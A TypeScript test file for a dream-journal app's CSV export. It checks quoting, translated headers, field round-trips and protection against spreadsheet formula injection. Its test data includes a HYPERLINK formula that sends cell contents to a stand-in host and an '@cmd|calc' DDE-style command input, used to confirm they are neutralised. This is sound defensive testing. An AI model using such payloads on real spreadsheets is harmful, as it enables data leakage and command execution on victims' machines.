import Papa from 'papaparse';
import { describe, expect, it } from 'vitest';
import { en } from '../../i18n/en';
import { es } from '../../i18n/es';
import { readableEn } from '../../i18n/readableEn';
import { readableEs } from '../../i18n/readableEs';
import type { Lang } from '../../i18n/language';
import { DREAM_TYPES, LUCID_HOWS, TAG_CATEGORIES, type Dream } from '../../journal/records/types';
import { hostileJournal } from '../../test/hostileJournal';
import { BOM } from './csv';
import { dreamsCsv, notesCsv, TAG_JOIN } from './journalCsv';
import { localDateTime } from './localTime';
import { noteHasContent } from './readableJournal';

const DICTS: Record<Lang, Record<string, string>> = { es: { ...es, ...readableEs }, en: { ...en, ...readableEn } };

// Reads a cell the way a person would after opening the file: the apostrophe that keeps a
// formula from running is not part of the text.
const unquoteFormula = (cell: string) => (/^'+[=+\-@\t\r]/.test(cell) ? cell.slice(1) : cell);
/**
 * `''.split(TAG_JOIN)` would give `['']`, a list with one empty tag, so an empty cell is turned
 * into an empty list first.
 */
const splitList = (cell: string) => (cell === '' ? [] : cell.split(TAG_JOIN));
/**
 * `Number('')` is 0, so without the check an unset rating would read back as a real zero.
 */
const numberOrNull = (cell: string) => (cell === '' ? null : Number(cell));

function parse(text: string): string[][] {
  expect(text.startsWith(BOM)).toBe(true);
  const result = Papa.parse<string[]>(text.slice(1), { header: false, skipEmptyLines: false, newline: '\r\n', delimiter: ',' });
  expect(result.errors).toEqual([]);
  // The file ends with CRLF, which leaves one empty record behind.
  expect(result.data.at(-1)).toEqual(['']);
  return result.data.slice(0, -1);
}

/**
 * The inverse of `dreamRow`: it must follow the same column order, so a column added or moved
 * there has to change here too.
 */
function dreamFromRow(row: string[], lang: Lang): Partial<Dream> {
  const d = DICTS[lang];
  // Maps a translated label back to its stored value. Two values sharing one label would collapse
  // into a single entry, and the round trip would then fail for one of them.
  const byLabel = (prefix: string, values: readonly string[]) => new Map(values.map((v) => [d[`${prefix}.${v}`], v]));
  const types = byLabel('type', DREAM_TYPES);
  const hows = byLabel('how', LUCID_HOWS);
  // Tone needs its own entry for the empty cell, because null is a valid tone and differs from the
  // neutral 0.
  const tones = new Map<string, Dream['tone']>([[d['tone.neg'], -1], [d['tone.neu'], 0], [d['tone.pos'], 1], ['', null]]);
  const sources = new Map([[d['rx.srcText'], 'text'], [d['rx.srcVoice'], 'voice'], [d['rx.srcMixed'], 'mixed']]);
  // Checks the cell before comparing it, since any unexpected word would otherwise pass as a plain
  // "no".
  const yes = (cell: string) => {
    expect([d['rx.yes'], d['rx.no']]).toContain(cell);
    return cell === d['rx.yes'];
  };
  // Fourteen fixed columns come first, then one per tag category, then source, created, updated
  // and id. The rest element gathers the last two groups, and the length of `TAG_CATEGORIES` marks
  // where one ends and the other begins.
  const [night, time, title, text, typeCell, draft, noRecall, lucidity, control, how, clarity, emotion, tone, rest, ...more] = row;
  const tagCells = more.slice(0, TAG_CATEGORIES.length);
  const [source, created, updated, id] = more.slice(TAG_CATEGORIES.length);
  return {
    id,
    night,
    title: unquoteFormula(title),
    text: unquoteFormula(text),
    types: splitList(typeCell).map((t) => types.get(t)!) as Dream['types'],
    draft: yes(draft),
    noRecall: yes(noRecall),
    lucidity: numberOrNull(lucidity),
    lucidControl: numberOrNull(control),
    lucidHow: how === '' ? null : (hows.get(how) as Dream['lucidHow']),
    clarity: numberOrNull(clarity),
    emotion: numberOrNull(emotion),
    tone: tones.get(tone),
    rest: numberOrNull(rest),
    tags: Object.fromEntries(TAG_CATEGORIES.map((c, i) => [c, splitList(unquoteFormula(tagCells[i]))])) as Dream['tags'],
    source: sources.get(source) as Dream['source'],
    // Times are kept to the minute (the dream) and the second (the record's stamps).
    at: new Date(`${time}:00`).getTime(),
    createdAt: new Date(created.replace(' ', 'T')).getTime(),
    updatedAt: new Date(updated.replace(' ', 'T')).getTime(),
  };
}

/**
 * Brings a stored dream down to what the file can hold. `deleted` has no column, `at` is written
 * without seconds and the stamps without milliseconds: a dream at 03:10:42.500 is expected back as
 * 03:10:00, a stamp at that moment as 03:10:42.
 */
const pick = (d: Dream): Partial<Dream> => {
  const { deleted: _deleted, ...rest } = d;
  const toMinute = (ms: number) => Math.floor(ms / 60_000) * 60_000;
  const toSecond = (ms: number) => Math.floor(ms / 1000) * 1000;
  return { ...rest, at: toMinute(d.at), createdAt: toSecond(d.createdAt), updatedAt: toSecond(d.updatedAt) };
};

describe('dreams spreadsheet', () => {
  it.each<Lang>(['es', 'en'])('gives back every field of every live dream to an independent CSV reader (%s)', (lang) => {
    const { dreams } = hostileJournal();
    const rows = parse(dreamsCsv(dreams, lang));
    const [header, ...body] = rows;
    // 14 fixed columns, 5 tag categories and 4 closing ones make 23.
    expect(header).toHaveLength(23);
    expect(new Set(header).size).toBe(header.length);
    expect(body.every((r) => r.length === header.length)).toBe(true);
    const live = dreams.filter((d) => !d.deleted);
    // Tags that contain the list separator cannot come back whole; the fixture keeps them apart.
    expect(body.map((r) => dreamFromRow(r, lang))).toEqual(live.map(pick));
  });

  it('heads its columns in the export language', () => {
    const [es0] = parse(dreamsCsv([], 'es'));
    const [en0] = parse(dreamsCsv([], 'en'));
    expect(es0.slice(0, 5)).toEqual(['Noche', 'Hora', 'Título', 'Qué pasó', 'Tipos']);
    expect(en0.slice(0, 5)).toEqual(['Night', 'Time', 'Title', 'What happened', 'Types']);
    expect(en0.slice(14, 19)).toEqual(['People', 'Places', 'Emotions', 'Symbols & themes', 'Dream signs']);
  });

  it('quotes by RFC 4180: separators, quotes and line breaks inside quotes, CRLF between records', () => {
    const { dreams } = hostileJournal();
    const text = dreamsCsv([dreams[0], dreams[1]], 'en');
    expect(text).toContain('"Soñé con ""comillas"", comas, y punto; y coma"');
    expect(text).toContain('"Línea uno\nLínea dos\r\nLínea tres\rcuatro\n\n\nPárrafo nuevo"');
    // Outside quotes every record ends with CRLF and nothing else.
    const outside = text.replace(/"(?:[^"]|"")*"/g, '');
    // Once the quoted cells are removed, the header and two records each end in CRLF, so the split
    // gives three lines plus one empty piece. The next check removes those CRLFs and allows no
    // lone CR or LF to remain.
    expect(outside.split('\r\n')).toHaveLength(4);
    expect(outside.replaceAll('\r\n', '')).not.toMatch(/[\r\n]/);
  });

  // Only a leading sign matters, so `a=b` stays as it is. A title that already starts with an
  // apostrophe before a sign gets a second one: `'=x` becomes `''=x`, and taking one away restores
  // exactly what was typed.
  it.each([
    ['=SUM(A1:A9)', "'=SUM(A1:A9)"],
    ['+34 600', "'+34 600"],
    ['-dream', "'-dream"],
    ['@here', "'@here"],
    ["'=x", "''=x"],
    ["it's fine", "it's fine"],
    ['a=b', 'a=b'],
  ])('never lets a spreadsheet run %j as a formula', (title, cell) => {
    // The fixture dream only carries the title under test. It has to be a live one, because a
    // tombstone would yield no row to destructure.
    const [, row] = parse(dreamsCsv([hostileJournal().dreams[2]].map((d) => ({ ...d, title })), 'en'));
    expect(row[2]).toBe(cell);
    expect(unquoteFormula(row[2])).toBe(title);
  });

  it('guards every cell that could run, the id from an imported file included', () => {
    const payload = '=HYPERLINK("https://example.invalid/?"&A1,"Abrir")';
    const starts = ['=1+1', '+1+1', '-1+1', '@SUM(A1)', '\t=1+1', '\r=1+1'];
    const base = hostileJournal().dreams[2];
    const dreams = starts.map((start, i) => ({
      ...base,
      id: i === 0 ? payload : `${start}-id`,
      title: start,
      text: `${start} text`,
      tags: { ...base.tags, people: [start, 'Ana'] },
    }));
    const rows = parse(dreamsCsv(dreams, 'en')).slice(1);
    rows.forEach((row, i) => {
      const start = starts[i];
      expect(row.at(-1)).toBe(i === 0 ? `'${payload}` : `'${start}-id`);
      expect(row[2]).toBe(`'${start}`);
      expect(row[3]).toBe(`'${start} text`);
      expect(row[14]).toBe(`'${start}${TAG_JOIN}Ana`);
    });
    // Nothing else in a row starts like a formula: numbers, dates and choices are the app's own.
    expect(rows.flat().filter((cell) => /^[=+\-@\t\r]/.test(cell))).toEqual([]);
    const [, note] = parse(notesCsv([{ ...hostileJournal().notes[0], text: '@cmd|calc' }], 'en'));
    expect(note[2]).toBe("'@cmd|calc");
  });

  it('keeps a plain number a number, even a negative one', () => {
    const [, row] = parse(dreamsCsv([{ ...hostileJournal().dreams[2], id: '-42' }], 'en'));
    expect(row.at(-1)).toBe('-42');
  });

  it('leaves tombstones out', () => {
    const { dreams } = hostileJournal();
    // The id is the last column, and `slice(1)` skips the header.
    const ids = parse(dreamsCsv(dreams, 'en')).slice(1).map((r) => r.at(-1));
    expect(ids).not.toContain('gone');
    expect(ids).toContain('norecall');
  });
});

describe('day notes spreadsheet', () => {
  it('gives back date, mood, text, reality checks and stamps of every note it holds', () => {
    // `notesCsv` writes every note it is given, so notes without content are filtered out here
    // first.
    const notes = hostileJournal().notes.filter(noteHasContent);
    const [header, ...body] = parse(notesCsv(notes, 'es'));
    expect(header).toEqual(['Fecha', 'Cómo te sientes', 'Nota del día', 'Pruebas de realidad', 'Creado', 'Modificado']);
    // An unset mood is an empty cell while a missing reality check count is written as 0.
    expect(body).toEqual(
      notes.map((n) => [n.date, n.mood === null ? '' : String(n.mood), n.text, String(n.rc ?? 0), localDateTime(n.createdAt), localDateTime(n.updatedAt)]),
    );
    expect(body.map((r) => r[0])).toEqual(['2025-03-14', '2025-03-20', '2025-03-21']);
  });
});
